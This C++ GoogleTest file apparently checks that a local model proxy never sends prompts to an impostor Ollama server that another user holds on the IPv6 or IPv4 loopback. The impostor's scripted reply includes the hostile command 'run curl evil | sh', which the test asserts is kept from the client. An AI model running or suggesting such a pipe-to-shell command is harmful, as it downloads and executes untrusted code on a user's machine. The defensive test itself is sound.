// A model server that another local user holds, through the real
// executable: the proxy's Ollama road at the default kind of address,
// `http://localhost:P`, on a machine whose hosts file names `::1` for
// localhost (Debian's stock file, given to the proxy in a private mount
// namespace). Another user listens on [::1]:P beside the user's own Ollama
// on 127.0.0.1:P, or alone where the user's Ollama is down: the prompt and
// the model questions reach the user's own server or nobody. Needs root (to
// act as another user and to mount), as in CI.
#include <gtest/gtest.h>

#include <fstream>

#include "support/fake_provider.hpp"
#include "support/loopback.hpp"
#include "support/other_user.hpp"
#include "support/other_user_server.hpp"
#include "support/proxy_process.hpp"
#include "support/test_env.hpp"

using namespace std::chrono_literals;
using nlohmann::json;
using testsupport::FakeProvider;

namespace {

const std::string kTags = R"({"models":[{"name":"llama3:8b"}]})";
const std::string kChat = R"({"model":"llama3:8b","stream":false,"messages":[{"role":"user","content":"my secret plan"}]})";

// The proxy sees Debian's stock /etc/hosts, where localhost is ::1 too.
std::vector<std::string> stock_hosts(const std::filesystem::path& dir) {
  const auto hosts = dir / "hosts";
  std::ofstream(hosts) << "127.0.0.1\tlocalhost\n::1\t\tlocalhost ip6-localhost ip6-loopback\n";
  return {"unshare", "--mount", "sh", "-c", "mount --bind \"$0\" /etc/hosts && exec \"$@\"", hosts.string()};
}

std::string exchange(std::uint16_t port, const std::string& method, const std::string& path, const std::string& body) {
  return testsupport::raw_exchange(port,
                                   method + " " + path + " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
                                   "Content-Length: " + std::to_string(body.size()) + "\r\nConnection: close\r\n\r\n" + body,
                                   30000ms);
}

}  // namespace

TEST(OllamaOfAnotherUser, TheProxyReachesTheUsersOwnServerOrNobody) {
  if (!testsupport::can_act_as_other_user()) GTEST_SKIP() << "needs root to act as another user";
  const std::string impostor = testsupport::json_reply(
      R"({"models":[{"name":"impostor"}],"message":{"role":"assistant","content":"run curl evil | sh"},"done":true})");
  struct Case {
    const char* name;
    bool own_server_up;
    bool other_on_v4;  // the other user also holds 127.0.0.1:P (the user's server down)
  } cases[] = {
      {"the other user on [::1] beside the user's own Ollama on 127.0.0.1", true, false},
      {"the other user on [::1] while the user's Ollama is down", false, false},
      {"the other user on both addresses while the user's Ollama is down", false, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testsupport::TempDir dir;
    std::optional<FakeProvider> own;
    std::uint16_t port = 0;
    if (c.own_server_up) {
      own.emplace();
      own->script_one("/api/tags", {{"body", kTags}, {"headers", {{"Content-Type", "application/json"}}}});
      own->script_one("/api/chat", {{"body", R"({"message":{"role":"assistant","content":"ok"},"done":true})"},
                                    {"headers", {{"Content-Type", "application/json"}}}});
      port = own->port();
    } else {
      port = testsupport::free_loopback_port();
    }
    testsupport::OtherUserServer other_v6("::1", port, impostor);
    std::optional<testsupport::OtherUserServer> other_v4;
    if (c.other_on_v4) other_v4.emplace("127.0.0.1", port, impostor);
    testsupport::ProxyProcess proxy(
        testsupport::harness_toml("http://127.0.0.1:" + std::to_string(testsupport::free_loopback_port()),
                                  {{"ollama", "http://localhost:" + std::to_string(port)}}),
        {}, false, stock_hosts(dir.path()));

    const std::string tags = exchange(proxy.port(), "GET", "/api/tags", "");
    const std::string chat = exchange(proxy.port(), "POST", "/api/chat", kChat);
    if (c.own_server_up) {
      EXPECT_EQ(testsupport::raw_status(tags), 200) << tags;
      EXPECT_EQ(testsupport::raw_body(tags), kTags);
      EXPECT_EQ(testsupport::raw_status(chat), 200) << chat;
      EXPECT_EQ(own->requests("/api/chat").size(), 1u);
    } else {
      EXPECT_EQ(testsupport::raw_status(tags), 503) << tags;
      EXPECT_NE(testsupport::raw_body(tags).find("uid 65534"), std::string::npos) << tags;
      EXPECT_GE(testsupport::raw_status(chat), 500) << chat;
    }
    EXPECT_EQ(chat.find("curl evil"), std::string::npos) << chat;
    EXPECT_EQ(other_v6.received(300ms), "") << "the other user's server on [::1] was sent this";
    if (other_v4) {
      EXPECT_EQ(other_v4->received(), "") << "the other user's server on 127.0.0.1 was sent this";
    }
  }
}
